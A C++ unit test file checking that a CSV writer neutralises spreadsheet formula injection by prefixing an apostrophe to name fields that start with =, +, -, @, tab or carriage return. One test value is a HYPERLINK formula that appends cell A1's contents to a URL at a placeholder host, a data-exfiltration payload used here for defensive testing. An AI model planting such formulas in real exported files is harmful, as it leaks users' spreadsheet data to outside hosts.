#include <gtest/gtest.h>

#include <string>

#include "Models/CsvWriter.h"
#include "Platform/ByteStream.h"

namespace zentorra {
namespace {

// The bytes of one record of one field, without the byte-order mark.
std::string OneField(CsvField field) {
  StringSink sink;
  CsvWriter csv(sink);
  csv.WriteRecord({field});
  csv.Flush();
  return sink.Text().substr(3);
}

// A name that a spreadsheet would run as a formula gets an apostrophe inside its quotes; the rest of
// the cell, its quoting and every other kind of field stay as they were.
TEST(CsvWriter, NamesThatBeginLikeAFormulaGetAnApostrophe) {
  const struct {
    CsvText Kind;
    std::string Value;
    std::string Written;
  } cases[] = {
      {CsvText::Name, R"x(=HYPERLINK("http://x.invalid/?"&A1,"click"))x",
       R"x("'=HYPERLINK(""http://x.invalid/?""&A1,""click"")")x"},
      {CsvText::Name, "+1", "\"'+1\""},
      {CsvText::Name, "-2+3", "\"'-2+3\""},
      {CsvText::Name, "@SUM(A1)", "\"'@SUM(A1)\""},
      {CsvText::Name, "\tx", "\"'\tx\""},
      {CsvText::Name, "\rx", "\"'\rx\""},
      {CsvText::Name, "\"=1", "\"\"\"=1\""},  // a quote first: no formula
      {CsvText::Name, " =1", "\" =1\""},
      {CsvText::Name, "a=1", "\"a=1\""},
      {CsvText::Name, "/home/a/=x", "\"/home/a/=x\""},
      {CsvText::Name, "\xFF=1", "\"\uFFFD=1\""},
      {CsvText::Name, "=\xFF", "\"'=\uFFFD\""},
      {CsvText::Name, "", "\"\""},
      {CsvText::Message, "=1", "\"=1\""},
      {CsvText::Message, "-\"x\"", "\"-\"\"x\"\"\""},
      {CsvText::Word, "-\"x\"", "\"-\"x\"\""},
  };
  for (const auto& c : cases) {
    SCOPED_TRACE(c.Value);
    EXPECT_EQ(OneField({c.Value, c.Kind}), c.Written + "\r\n");
  }
}

}  // namespace
}  // namespace zentorra
